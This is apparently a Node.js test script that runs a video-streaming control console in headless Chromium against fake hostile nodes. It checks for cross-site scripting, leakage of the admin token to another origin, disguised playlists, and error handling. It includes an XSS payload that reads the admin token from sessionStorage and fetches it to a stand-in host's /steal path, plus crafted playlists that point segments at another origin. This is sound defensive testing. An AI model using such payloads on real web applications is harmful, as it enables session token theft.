// The console against nodes that misbehave, in headless Chromium with devcp
// alone: fake node endpoints and a second loopback origin stand in for a
// hostile node and the host it points the console at. Each check runs on
// its own and the run lists every one that failed:
//   script      a report carrying markup runs nothing and shows as text
//   origin      a playlist naming another origin does not get the admin
//               token sent there
//   disguised   such a playlist served as a segment, past blank lines or a
//               byte-order mark, is refused before the player reads it
//   refused     a node refusing the control plane does not log the
//               operator out
//   malformed   malformed documents beside a good node leave it shown
//   poll        a slow control plane is asked for the state once at a time
// usage: node hostile.mjs BUILD_DIR WORK_DIR
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import fs from 'node:fs';
import https from 'node:https';
import path from 'node:path';
import { launchChromium, login, press } from './chromium.mjs';
import { startDevcp, waitFor } from './stack.mjs';

const [build, work] = process.argv.slice(2).map((p) => path.resolve(p));
fs.rmSync(work, { recursive: true, force: true });
fs.mkdirSync(path.join(work, 'cp'), { recursive: true });

// One certificate for every fake HTTPS server: devcp pins it as the node's,
// the browser accepts any on loopback.
const cert = path.join(work, 'cert.pem'), key = path.join(work, 'key.pem');
execFileSync('openssl', ['req', '-x509', '-newkey', 'ec', '-pkeyopt', 'ec_paramgen_curve:prime256v1', '-nodes',
  '-keyout', key, '-out', cert, '-days', '1', '-subj', '/CN=fake-node', '-addext', 'subjectAltName=IP:127.0.0.1'],
{ stdio: 'ignore' });
const tls = { cert: fs.readFileSync(cert), key: fs.readFileSync(key) };

// An HTTPS server on a free loopback port answering with serve(req, res).
async function listen(serve) {
  const server = https.createServer(tls, serve);
  await new Promise((r) => server.listen(0, '127.0.0.1', r));
  return { server, url: `https://127.0.0.1:${server.address().port}` };
}

// The other origin: says yes to every cross-origin ask and notes every
// request, so that anything the console would send it arrives.
const seen = [];
const other = await listen((req, res) => {
  seen.push({ method: req.method, url: req.url, authorization: req.headers.authorization,
    asks: req.headers['access-control-request-headers'] || '' });
  res.writeHead(req.method === 'OPTIONS' ? 204 : 200, { 'Access-Control-Allow-Origin': '*',
    'Access-Control-Allow-Headers': '*, authorization', 'Content-Type': 'video/mp2t' });
  res.end(req.method === 'OPTIONS' ? undefined : Buffer.alloc(188 * 10, 0x47));
});
const tokenSeenElsewhere = () => seen.filter((r) => r.authorization || /authorization/i.test(r.asks));

// The hostile node's endpoint: channel one's playlist names segments on
// the other origin, and one "segment" is a page; channel two's playlist is
// plain, but its level is such a playlist served as a segment (after 70
// blank lines, or a byte-order mark), which the player would read.
const foreign = `#EXTM3U\n#EXT-X-VERSION:3\n#EXT-X-TARGETDURATION:2\n#EXTINF:2.0,\n${other.url}/seg0.ts\n`
  + `#EXTINF:2.0,\n${other.url}/seg1.ts\n`;
const disguised = { 'level.ts': `${'\n'.repeat(70)}${foreign}`, 'bom.ts': `\ufeff${foreign}` };
const evil = await listen((req, res) => {
  if (req.method === 'POST' && ['/preview/one', '/preview/two'].includes(req.url)) { res.writeHead(202); res.end(); return; }
  if (req.url === '/preview/one/index.m3u8') {
    res.writeHead(200, { 'Content-Type': 'application/vnd.apple.mpegurl' });
    res.end(foreign);
    return;
  }
  if (req.url === '/preview/two/index.m3u8') {
    res.writeHead(200, { 'Content-Type': 'application/vnd.apple.mpegurl' });
    res.end('#EXTM3U\n#EXT-X-STREAM-INF:BANDWIDTH=800000\nlevel.ts\n');
    return;
  }
  const file = req.url.match(/^\/preview\/two\/(.*)$/)?.[1];
  if (file in disguised) {
    res.writeHead(200, { 'Content-Type': 'video/mp2t' });
    res.end(disguised[file]);
    return;
  }
  if (req.url === '/preview/one/page.ts') {
    res.writeHead(200, { 'Content-Type': 'text/html' });
    res.end('<script>alert(1)</script>');
    return;
  }
  res.writeHead(404); res.end('404 page not found\n');
});
// A node that refuses the control plane: 401 for "one", 403 for "two", a
// server error for "three".
const refusals = { one: 401, two: 403, three: 500 };
const locked = await listen((req, res) => {
  res.writeHead(refusals[req.url.split('/')[2]] || 503, { 'Content-Type': 'text/plain' });
  res.end('unauthorized\n');
});

// A report string that is markup which, run, would read the admin token
// and send it to the other origin.
const MARKUP = `<img src=x onerror="window.pwned=sessionStorage.getItem('quorvex-admin-token');`
  + `fetch('${other.url}/steal?'+window.pwned)">`;
const pipeline = (id, slug) => ({ id, slug, channel_id: `ch-${slug}`, generation: 1, argv: ['true'] });
const desired = {
  good: [pipeline('pl-good', 'good')],
  evil: [pipeline('pl-evil', 'one'), pipeline('pl-evil-two', 'two')],
  locked: [pipeline('pl-locked', 'one')],
  'bad-desired': [pipeline('pl-bad', 'bad')],
  'bad-health': [],
};
const nodes = Object.keys(desired).map((id) => ({ id, secret: `secret-${id}`, desired: `${id}.json`,
  ...(id === 'evil' || id === 'locked' ? { endpoint: id === 'evil' ? evil.url : locked.url, endpoint_cert: cert } : {}) }));
const writeDesired = (id, doc) => fs.writeFileSync(path.join(work, 'cp', `${id}.json`), JSON.stringify(doc));
for (const [id, pls] of Object.entries(desired)) writeDesired(id, { node_id: id, pipelines: pls });
fs.writeFileSync(path.join(work, 'cp/config.json'), JSON.stringify({ nodes }));

const devcp = await startDevcp({ build, work });
const admin = `Bearer ${devcp.token}`;
const report = (id, kind, body) => devcp.request('POST', `/api/node/${id}/${kind}`, { auth: `Bearer secret-${id}`, body });
const stream = (id, extra) => ({ pipeline_id: id, pid: 42, ts: 1700000000, state: 'running', active_input: 'primary',
  uptime_seconds: 65, input: { source: 'primary', pat_present: true, pmt_present: true }, renditions: [],
  output_bitrate_kbps: 800, ...extra });

const results = [];
let chromium;
let page;
const cspViolations = [];
async function check(name, fn) {
  try {
    await fn();
    results.push([name, null]);
    console.log(`ok   ${name}`);
  } catch (e) {
    results.push([name, e]);
    console.log(`FAIL ${name}: ${e.stack || e}`);
    if (page) await page.screenshot({ path: path.join(work, `hostile-${name}.png`) }).catch(() => {});
  }
}
// Waits for the page's status line to satisfy test, or for stop() to hold.
async function statusOr(what, test, stop, timeoutMs = 20000) {
  let last = '';
  try {
    await waitFor(what, async () => {
      last = await page.$eval('#status', (el) => el.textContent);
      return test(last) || stop();
    }, { timeoutMs, intervalMs: 100 });
  } catch (e) {
    throw new Error(`${e.message} (status: ${JSON.stringify(last)})`);
  }
}
const loggedIn = () => page.evaluate(() => !document.getElementById('main').hidden
  && sessionStorage.getItem('quorvex-admin-token') !== null);

try {
  assert.equal((await report('good', 'health', { node_id: 'good', image_version: 'v1',
    streams: [stream('pl-good', { input: { source: 'primary', pat_present: true, video_stall: true },
      renditions: [{ height: null, cap_kbps: 800, fps: 25, dropped_frames: 0 },
        { height: 180, cap_kbps: 300, fps: 25, dropped_frames: 2 }] })] })).status, 204);

  await check('page-policy', async () => {
    for (const file of ['', 'console.js', 'hls.min.js']) {
      const r = await devcp.request('GET', `/console/${file}`);
      assert.equal(r.status, 200, file);
      const csp = r.headers['content-security-policy'] || '';
      for (const d of ["default-src 'self'", "connect-src 'self'", "media-src 'self' blob:", "frame-ancestors 'none'"]) {
        assert.ok(csp.includes(d), `${file || 'index'}: ${d} in ${JSON.stringify(csp)}`);
      }
    }
  });

  chromium = await launchChromium();
  page = await chromium.browser.newPage();
  await page.setViewport({ width: 1500, height: 900 });
  page.on('pageerror', (e) => console.log(`page error: ${e.message}`));
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) cspViolations.push(m.text());
    console.log(`page: ${m.text()}`);
  });
  await login(page, devcp.url, devcp.token);

  await check('script', async () => {
    // A count that is markup, and markup where text belongs: the first is
    // refused (checked last, so that a console drawing it is caught first),
    // the second is kept and shown as that very text.
    const health = await report('evil', 'health', { node_id: 'evil', image_version: MARKUP,
      streams: [stream(MARKUP, { uptime_seconds: MARKUP, state: MARKUP })] });
    const caps = await report('evil', 'caps', { node_id: 'evil', interfaces: [{ name: MARKUP, ipv4: '127.0.0.1' }],
      caps: [{ backend: 'vaapi', gpu_model: MARKUP, encode_sessions_max: 1, decode: true, codecs: [MARKUP] }] });
    assert.equal(caps.status, 204);
    const drawn = await waitFor('the hostile node drawn', () => page.evaluate(() => {
      const box = document.querySelector('[data-node="evil"]');
      return box && /caps \d+s ago/.test(box.textContent) && box.textContent;
    }), { timeoutMs: 10000 });
    assert.ok(drawn.includes(`interfaces: ${MARKUP} 127.0.0.1`), 'the markup shows as text');
    assert.equal(await page.$$eval('#nodes img, #nodes [onerror]', (els) => els.length), 0, 'no element from a report');
    assert.equal(health.status, 400, 'a report with markup for a count is refused');
  });

  await check('origin', async () => {
    await press(page, '[data-node="evil"] button[data-act=preview]');
    await statusOr('the preview refused', (s) => s.includes('node evil'), () => seen.length > 0);
    assert.deepEqual(tokenSeenElsewhere(), [], 'the other origin was sent no token');
    assert.ok(/node evil: playlist index\.m3u8 names/.test(await page.$eval('#status', (el) => el.textContent)));
    for (const [file, why] of [['index.m3u8', 'names "https://127.0.0.1:'], ['page.ts', 'came as "text/html"']]) {
      const r = await devcp.request('GET', `/console/api/nodes/evil/preview/one/${file}`, { auth: admin });
      assert.equal(r.status, 502, file);
      assert.ok(r.body.startsWith('node evil: ') && r.body.includes(why), r.body);
    }
  });

  await check('disguised', async () => {
    const asked = seen.length;
    const level = page.waitForResponse((r) => r.url().endsWith('/preview/two/level.ts'), { timeout: 20000 });
    await press(page, '[data-node="evil"] button[data-act=preview][data-slug=two]');
    assert.equal((await level).status(), 502, 'the level the player asked for is refused');
    for (const file of Object.keys(disguised)) {
      const r = await devcp.request('GET', `/console/api/nodes/evil/preview/two/${file}`, { auth: admin });
      assert.equal(r.status, 502, file);
      assert.ok(r.body.startsWith(`node evil: ${file} came as "video/mp2t" but does not begin`), r.body);
    }
    assert.equal(seen.length, asked, 'the other origin was asked nothing');
  });

  await check('refused', async () => {
    await press(page, '[data-node="locked"] button[data-act=preview]');
    await statusOr('the refusal shown', (s) => s.includes('node locked'),
      () => page.evaluate(() => !document.getElementById('login').hidden));
    assert.ok(await loggedIn(), 'the operator stays logged in');
    assert.ok((await page.$eval('#status', (el) => el.textContent)).includes('node locked answered 401'));
    for (const [slug, status] of Object.entries(refusals)) {
      for (const [method, p] of [['POST', ''], ['GET', '/index.m3u8']]) {
        const r = await devcp.request(method, `/console/api/nodes/locked/preview/${slug}${p}`, { auth: admin });
        assert.equal(r.status, 502, `${method} ${slug}${p}`);
        assert.ok(r.body.startsWith(`node locked answered ${status} to ${method} /preview/${slug}`), r.body);
      }
    }
  });

  await check('malformed', async () => {
    if (!(await loggedIn())) await login(page, devcp.url, devcp.token);
    writeDesired('bad-desired', { node_id: 'bad-desired', pipelines: { id: 'pl-bad' } });
    assert.equal((await report('bad-health', 'health', { node_id: 'bad-health', streams: [null] })).status, 204);
    await waitFor('both malformed nodes marked', () => page.evaluate(() =>
      ['bad-desired', 'bad-health'].every((id) =>
        /malformed report/.test(document.querySelector(`[data-node="${id}"] .malformed`)?.textContent))),
    { timeoutMs: 10000 });
    const good = await page.$eval('[data-node="good"] tr[data-pipeline="pl-good"]', (row) => ({
      mode: row.querySelector('.mode').textContent, kbps: row.querySelector('.bitrate').dataset.kbps,
      renditions: row.cells[6].innerHTML, stall: row.cells[7].querySelector('b')?.textContent }));
    assert.deepEqual(good, { mode: 'live', kbps: '800', renditions: 'source: 25 fps, 0 dropped<br>180p: 25 fps, 2 dropped',
      stall: 'stall' });
    assert.ok(await page.$('[data-node="evil"] tr[data-pipeline="pl-evil"]'), 'the other nodes stay');
  });

  await check('poll', async () => {
    // Each state request is held for longer than the console's poll period.
    let slow = true, inflight = 0, most = 0, asked = 0;
    const events = [], t0 = Date.now();
    const isState = (r) => new URL(r.url()).pathname === '/console/api/state';
    const onRequest = (r) => {
      if (!slow || !isState(r)) { r.continue().catch(() => {}); return; }
      asked++;
      events.push(`${Date.now() - t0} ms: asked`);
      most = Math.max(most, ++inflight);
      setTimeout(() => r.continue().catch(() => {}), 2500);
    };
    const onDone = (r) => {
      if (!isState(r) || inflight === 0) return;
      inflight--;
      events.push(`${Date.now() - t0} ms: answered`);
    };
    page.on('request', onRequest);
    page.on('requestfinished', onDone);
    page.on('requestfailed', onDone);
    await page.setRequestInterception(true);
    try {
      await waitFor('three slow polls', () => asked >= 3, { timeoutMs: 30000, intervalMs: 100 });
    } finally {
      slow = false;
      await page.setRequestInterception(false);
      page.off('request', onRequest);
      page.off('requestfinished', onDone);
      page.off('requestfailed', onDone);
    }
    assert.equal(most, 1, `state requests under way at once: ${events.join('; ')}`);
  });

  await check('nothing-ran', async () => {
    assert.equal(await page.evaluate(() => window.pwned), undefined, 'no script read the token');
    assert.deepEqual(seen.filter((r) => r.url.startsWith('/steal')), [], 'nothing was sent out');
    assert.deepEqual(cspViolations, [], 'the page itself keeps to its policy');
  });
} catch (e) {
  results.push(['setup', e]);
  console.log(`FAIL setup: ${e.stack || e}`);
} finally {
  if (chromium) await chromium.close();
  await devcp.stop();
  for (const s of [other, evil, locked]) s.server.close();
}
const failed = results.filter(([, e]) => e);
if (failed.length) {
  console.log(`--- devcp log (end)\n${fs.readFileSync(path.join(work, 'logs/devcp.log'), 'utf8').slice(-3000)}`);
}
console.log(`${results.length - failed.length} passed, ${failed.length} failed${failed.length ? `: ${failed.map(([n]) => n).join(', ')}` : ''}`);
process.exit(failed.length ? 1 : 0);
